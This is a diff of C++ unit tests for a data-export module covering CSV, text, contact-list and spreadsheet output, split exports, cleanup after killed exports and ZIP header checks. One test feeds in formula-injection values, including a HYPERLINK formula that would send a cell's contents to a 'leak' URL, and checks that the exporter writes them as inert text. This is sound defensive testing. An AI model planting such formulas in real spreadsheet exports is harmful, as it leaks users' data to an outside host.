@@ -4,13 +4,17 @@
 #include <gtest/gtest.h>
 
 #include <sys/resource.h>
+#include <sys/wait.h>
+#include <unistd.h>
 
 #include <QByteArray>
 #include <QDir>
 #include <QFile>
 #include <QFileInfo>
+#include <QRegularExpression>
 #include <QTemporaryDir>
 
+#include <algorithm>
 #include <csignal>
 #include <cstdint>
 #include <cstring>
@@ -22,7 +26,9 @@
 #include <vector>
 
 #include "export/exportfile.h"
+#include "export/outputfile.h"
 #include "export/readahead.h"
+#include "export/sheetfiles.h"
 #include "support/export_readers.h"
 #include "util/text.h"
 
@@ -440,6 +446,78 @@ TEST_F(ExportTest, TextIsTabSeparatedGbkWithATabAfterEachValue) {
     EXPECT_EQ(text, first + second + third);  // no header; GB18030 keeps even the emoji
 }
 
+// Records come from any web site: a text value that a spreadsheet program would run as a formula
+// reaches a .csv and the contact lists with an apostrophe in front, and so reads as text. The
+// .txt export keeps the value as stored; .xlsx and .xls cells are text cells, never formulas.
+TEST_F(ExportTest, FormulaLikeValuesAreWrittenAsText) {
+    const struct {
+        const char* value;
+        const char* spreadsheet;  // what a .csv field and a list line hold
+    } cases[] = {
+        {"=HYPERLINK(\"http://host/leak?\"&A1,\"点击\")", "'=HYPERLINK(\"http://host/leak?\"&A1,\"点击\")"},
+        {"=1+2", "'=1+2"},
+        {"+86 571 8888 0000", "'+86 571 8888 0000"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1+2", "'\t=1+2"},
+        {"\r=1+2", "'\r=1+2"},
+        {"杭州=1+2", "杭州=1+2"},
+        {"0571-8888", "0571-8888"},
+        {"'=1+2", "'=1+2"},    // an apostrophe of its own is text already
+        {"＝1+2", "＝1+2"},    // the full-width sign starts no formula
+        {" =1+2", " =1+2"},    // nor does a blank
+        {"\n=1+2", "\n=1+2"},  // nor a line feed
+    };
+    const std::vector<ExportedColumn> columns = {{"id", ColumnKind::Integer}, {"name", ColumnKind::Text}};
+    for (const auto& c : cases) {
+        SCOPED_TRACE(::testing::PrintToString(std::string(c.value)));
+        // A negative number is a number, not a formula: it stays as it is.
+        const std::vector<std::vector<Cell>> rows = {{"-3", c.value}};
+
+        VectorSource csvSource(columns, rows);
+        ASSERT_TRUE(WriteCsv(csvSource, File("f.csv")).ok());
+        const QByteArray bytes = ReadAll(File("f.csv"));
+        const auto records = ParseCsv(std::string_view(bytes.constData() + 3, bytes.size() - 3));
+        ASSERT_TRUE(records);
+        ASSERT_EQ(records->size(), 2u);
+        EXPECT_EQ((*records)[1], (std::vector<std::string>{"-3", c.spreadsheet}));
+
+        VectorSource listSource(columns, rows);
+        ASSERT_TRUE(ExportColumn(listSource, "name", File("f.txt")).ok());
+        EXPECT_EQ(GbkToUtf8(ReadAll(File("f.txt")).toStdString()), std::string(c.spreadsheet) + "\r\n");
+        // In a template list every value inserted is one a spreadsheet may split off as a cell.
+        VectorSource templateSource(columns, rows);
+        ASSERT_TRUE(ExportWithTemplate(templateSource, "<公司名称>,<id>,=<id>", File("t.txt")).ok());
+        EXPECT_EQ(GbkToUtf8(ReadAll(File("t.txt")).toStdString()),
+                  std::string(c.spreadsheet) + ",-3,=-3\r\n");
+
+        // The tab-separated export keeps the stored text (tabs and line breaks become blanks).
+        VectorSource textSource(columns, rows);
+        ASSERT_TRUE(WriteText(textSource, File("raw.txt")).ok());
+        std::string raw = c.value;
+        std::replace_if(
+            raw.begin(), raw.end(), [](char ch) { return ch == '\t' || ch == '\r' || ch == '\n'; }, ' ');
+        EXPECT_EQ(GbkToUtf8(ReadAll(File("raw.txt")).toStdString()), "-3\t" + raw + "\t\r\n");
+
+        // Spreadsheet files hold the value itself in a text cell, and no formula.
+        VectorSource xlsxSource(columns, rows);
+        ASSERT_TRUE(WriteXlsx(xlsxSource, File("f.xlsx")).ok());
+        const std::optional<Grid> xlsx = ReadXlsx(File("f.xlsx"));
+        ASSERT_TRUE(xlsx);
+        EXPECT_EQ((*xlsx)[1], (std::vector<ReadCell>{NumberCell("-3"), TextCell(c.value)}));
+        const std::optional<QByteArray> sheet = ZipEntry(File("f.xlsx"), "xl/worksheets/sheet1.xml");
+        ASSERT_TRUE(sheet);
+        EXPECT_EQ(sheet->indexOf("<f"), -1);
+        VectorSource xlsSource(columns, rows);
+        ASSERT_TRUE(WriteXls(xlsSource, File("f.xls")).ok());
+        const std::optional<Grid> xls = ReadXls(File("f.xls"));
+        ASSERT_TRUE(xls);
+        EXPECT_EQ((*xls)[1], (std::vector<ReadCell>{NumberCell("-3"), TextCell(c.value)}));
+        for (const BiffRecord& r : WorksheetRecords(File("f.xls")))
+            EXPECT_NE(r.type, 0x0006) << "a FORMULA record";
+    }
+}
+
 // ---------------------------------------------------------------------------------------------
 // Contact lists
 
@@ -483,6 +561,17 @@ TEST_F(ExportTest, ExportColumnWritesEachNonBlankValueUnchanged) {
     VectorSource empty(kContactColumns, {});
     EXPECT_EQ(ExportColumn(empty, "email", File("none.txt")).status, ExportResult::Status::NoRecords);
     EXPECT_FALSE(QFileInfo::exists(File("none.txt")));
+    // Records without a value give no line: no empty file either.
+    VectorSource blank(kContactColumns, {{"1", "甲公司", "  ", std::nullopt, "\t", "", std::nullopt}});
+    const ExportResult noValue = ExportColumn(blank, "fax", File("blank.txt"));
+    EXPECT_EQ(noValue.status, ExportResult::Status::NoRecords);
+    EXPECT_EQ(noValue.records, 1);
+    EXPECT_EQ(noValue.written, 0);
+    EXPECT_FALSE(QFileInfo::exists(File("blank.txt")));
+    VectorSource counted = Contacts();
+    const ExportResult tel = ExportColumn(counted, "fax", File("fax.txt"));
+    EXPECT_EQ(tel.records, 3);
+    EXPECT_EQ(tel.written, 1);
     VectorSource source = Contacts();
     EXPECT_EQ(ExportColumn(source, "qq", File("qq.txt")).status, ExportResult::Status::Failed);
 }
@@ -752,6 +841,217 @@ TEST_F(ExportTest, WriteExportFileDispatchesOnTheExtension) {
         EXPECT_EQ(result.status, ExportResult::Status::Failed) << file;
         EXPECT_FALSE(QFileInfo::exists(File(file)));
     }
+}
+
+// An export that finds no record says so and writes no file (no header-only file); one that finds
+// some counts what it wrote.
+TEST_F(ExportTest, WriteExportFileWritesNoFileWithoutARecord) {
+    for (const char* file : {"a.xls", "b.xlsx", "c.csv", "d.txt"}) {
+        SCOPED_TRACE(file);
+        VectorSource none(kColumns, {});
+        const ExportResult result = WriteExportFile(none, File(file));
+        EXPECT_EQ(result.status, ExportResult::Status::NoRecords);
+        EXPECT_EQ(result.written, 0);
+        EXPECT_TRUE(result.files.isEmpty());
+
+        VectorSource sample = Sample();
+        const ExportResult written = WriteExportFile(sample, File(file));
+        ASSERT_TRUE(written.ok()) << written.error.toStdString();
+        EXPECT_EQ(written.written, 3);
+        EXPECT_EQ(written.files, QStringList{File(file)});
+        QFile::remove(File(file));
+    }
+    EXPECT_EQ(Entries(), QStringList());
+    // The first record read ahead still reaches the file, and a source that fails at once fails.
+    CountingSource one(1);
+    ASSERT_TRUE(WriteExportFile(one, File("one.csv")).ok());
+    EXPECT_TRUE(ReadAll(File("one.csv")).endsWith("\r\n1,公司1\r\n"));
+    CountingSource broken(5, {}, 0);
+    const ExportResult failed = WriteExportFile(broken, File("broken.csv"));
+    EXPECT_EQ(failed.status, ExportResult::Status::Failed);
+    EXPECT_EQ(failed.error, File("broken.csv") + QStringLiteral(": database disk image is malformed"));
+}
+
+// ---------------------------------------------------------------------------------------------
+// Split exports that fail half-way, and part files of exports that were killed
+
+// A spreadsheet file of the test: a header line and one line per record ("<row>:<name>"). The
+// fault, when given, runs once the file is complete, before it is renamed into place.
+class LineSheet : public SheetFile {
+public:
+    LineSheet(const QString& target, std::function<void(OutputFile&)> fault) : fault_(std::move(fault)) {
+        out_.Create(target);
+    }
+    OutputFile& output() override { return out_; }
+    void Start(const std::vector<ExportedColumn>&) override { out_.Write("new\n"); }
+    void AddRow(std::uint32_t row, const ExportRow& values) override {
+        out_.Write(std::to_string(row) + ":" + values[1].text + "\n");
+    }
+    void Finish() override {
+        out_.Close();
+        if (fault_)
+            fault_(out_);
+    }
+
+private:
+    OutputFile out_;
+    std::function<void(OutputFile&)> fault_;
+};
+
+class SplitExportTest : public ExportTest {
+protected:
+    // a1.txt … a5.txt from an export before, with a3.txt a folder when asked.
+    void OldFiles(bool thirdIsFolder) {
+        for (int n = 1; n <= 5; ++n) {
+            const QString name = Numbered(n);
+            if (n == 3 && thirdIsFolder) {
+                ASSERT_TRUE(QDir().mkdir(name));
+                continue;
+            }
+            QFile old(name);
+            ASSERT_TRUE(old.open(QIODevice::WriteOnly));
+            old.write("old\n");
+        }
+    }
+    QString Numbered(int n) const { return File("a") + QString::number(n) + QStringLiteral(".txt"); }
+    QByteArray Head(int n) const { return ReadAll(Numbered(n)).left(4); }
+    // 50 records into files of 10: a1.txt … a5.txt; faultyFile (1 up) meets the fault.
+    ExportResult Write(int faultyFile = 0, std::function<void(OutputFile&)> fault = {}) {
+        CountingSource source(50);
+        int started = 0;
+        return WriteSheetFiles(source, File("a.txt"), 10,
+                               [&](const QString& target) {
+                                   ++started;
+                                   return std::make_unique<LineSheet>(
+                                       target,
+                                       started == faultyFile ? fault : std::function<void(OutputFile&)>());
+                               },
+                               {});
+    }
+};
+
+// 50 records to a.txt in files of 10 where a3.txt is a folder: the export stops when it reaches
+// the third file, before anything is replaced, and names the folder.
+TEST_F(SplitExportTest, ANameTakenByAFolderFailsBeforeAnyFileIsReplaced) {
+    OldFiles(true);
+    const ExportResult result = Write();
+    EXPECT_EQ(result.status, ExportResult::Status::Failed);
+    EXPECT_EQ(result.error, Numbered(3) + QStringLiteral(": is a folder"));
+    EXPECT_EQ(result.records, 20);  // no work went into the files after the folder
+    EXPECT_TRUE(result.files.isEmpty());
+    EXPECT_TRUE(result.oldFiles.isEmpty());
+    for (int n : {1, 2, 4, 5})
+        EXPECT_EQ(Head(n), QByteArray("old\n")) << n;
+    EXPECT_EQ(Entries(), (QStringList{QStringLiteral("a1.txt"), QStringLiteral("a2.txt"),
+                                      QStringLiteral("a4.txt"), QStringLiteral("a5.txt")}));
+
+    // A folder under the chosen name itself is found before the first file is renamed.
+    ASSERT_TRUE(QDir().mkdir(File("b.txt")));
+    CountingSource source(5);
+    const ExportResult single = WriteSheetFiles(
+        source, File("b.txt"), 10,
+        [](const QString& target) { return std::make_unique<LineSheet>(target, nullptr); }, {});
+    EXPECT_EQ(single.error, File("b.txt") + QStringLiteral(": is a folder"));
+    EXPECT_TRUE(QFileInfo(File("b.txt")).isDir());
+}
+
+// A rename that fails after the checks (here: the third file's temporary file is gone) leaves
+// the files before it replaced and the rest old: the result says which are which.
+TEST_F(SplitExportTest, AFailureAfterTheFirstRenameSaysWhichFilesAreNewAndWhichOld) {
+    OldFiles(false);
+    const ExportResult result =
+        Write(3, [](OutputFile& out) { ASSERT_TRUE(QFile::remove(out.temporaryPath())); });
+    EXPECT_EQ(result.status, ExportResult::Status::Failed);
+    EXPECT_EQ(result.error, Numbered(3) + QStringLiteral(": No such file or directory"));
+    EXPECT_EQ(result.files, (QStringList{Numbered(1), Numbered(2)}));
+    EXPECT_EQ(result.oldFiles, (QStringList{Numbered(3), Numbered(4), Numbered(5)}));
+    EXPECT_EQ(
+        ReadAll(Numbered(1)), QByteArray("new\n") + [] {
+            QByteArray lines;
+            for (int i = 1; i <= 10; ++i)
+                lines += QByteArray::number(i) + ":公司" + QByteArray::number(i) + "\n";
+            return lines;
+        }());
+    EXPECT_EQ(Head(2), QByteArray("new\n"));
+    for (int n : {3, 4, 5})
+        EXPECT_EQ(Head(n), QByteArray("old\n")) << n;
+    EXPECT_EQ(Entries().size(), 5);  // no temporary file left
+
+    // Without the fault every file is replaced.
+    const ExportResult again = Write();
+    ASSERT_TRUE(again.ok()) << again.error.toStdString();
+    EXPECT_EQ(again.written, 50);
+    for (int n = 1; n <= 5; ++n)
+        EXPECT_EQ(Head(n), QByteArray("new\n")) << n;
+}
+
+// An export killed with SIGKILL leaves its hidden part file; the next export to that folder
+// removes it, but neither the part file of an export still at work nor a file that only looks
+// alike.
+TEST_F(ExportTest, PartFilesOfAKilledExportAreRemovedByTheNextOne) {
+    const pid_t child = fork();
+    ASSERT_GE(child, 0);
+    if (child == 0) {
+        OutputFile out;
+        if (out.Create(File("a.csv"))) {
+            out.Write("half an export");
+            out.Flush();
+        }
+        raise(SIGKILL);
+        _exit(1);
+    }
+    int status = 0;
+    ASSERT_EQ(waitpid(child, &status, 0), child);
+    ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL);
+    const QStringList left = Entries();
+    ASSERT_EQ(left.size(), 1);
+    EXPECT_TRUE(
+        QRegularExpression(QStringLiteral(R"(^\.a\.csv\.[0-9a-f]{8}\.part$)")).match(left[0]).hasMatch())
+        << left[0].toStdString();
+
+    OutputFile live;
+    ASSERT_TRUE(live.Create(File("b.xlsx")));
+    for (const char* name : {".notes.txt.part", ".c.doc.0123abcd.part"}) {
+        QFile other(File(name));
+        ASSERT_TRUE(other.open(QIODevice::WriteOnly));
+    }
+    CountingSource source(3);
+    ASSERT_TRUE(WriteCsv(source, File("c.csv")).ok());
+    QStringList expected = {QStringLiteral(".c.doc.0123abcd.part"), QStringLiteral(".notes.txt.part"),
+                            QFileInfo(live.temporaryPath()).fileName(), QStringLiteral("c.csv")};
+    expected.sort();
+    EXPECT_EQ(Entries(), expected);
+    live.Discard();
+}
+
+// The .xlsx container: every local header agrees with the central directory (checksum, both
+// sizes, method, name), and every entry reads whole with its checksum, for a worksheet stored
+// in one piece of compression and for one deflated in many.
+TEST_F(ExportTest, XlsxLocalHeadersAgreeWithTheCentralDirectory) {
+    VectorSource sample = Sample();
+    ASSERT_TRUE(WriteXlsx(sample, File("sample.xlsx")).ok());
+    EXPECT_EQ(ZipProblem(File("sample.xlsx")), "");
+    CountingSource many(20000, Repeat("长", 20));
+    ASSERT_TRUE(WriteXlsx(many, File("many.xlsx")).ok());
+    EXPECT_EQ(ZipProblem(File("many.xlsx")), "");
+    VectorSource none(kColumns, {});
+    ASSERT_TRUE(WriteXlsx(none, File("header.xlsx")).ok());
+    EXPECT_EQ(ZipProblem(File("header.xlsx")), "");
+
+    // The check itself: the sizes of the first deflated entry swapped in its local header.
+    QByteArray bytes = ReadAll(File("sample.xlsx"));
+    qsizetype at = 0;
+    while ((at = bytes.indexOf("PK\x03\x04", at)) >= 0 && U16(bytes, at + 8) != 8)
+        at += 4;
+    ASSERT_GE(at, 0);
+    const QByteArray compressed = bytes.mid(at + 18, 4);
+    bytes.replace(at + 18, 4, bytes.mid(at + 22, 4));
+    bytes.replace(at + 22, 4, compressed);
+    QFile swapped(File("swapped.xlsx"));
+    ASSERT_TRUE(swapped.open(QIODevice::WriteOnly));
+    swapped.write(bytes);
+    swapped.close();
+    EXPECT_NE(ZipProblem(File("swapped.xlsx")), "");
 }
 
 }  // namespace
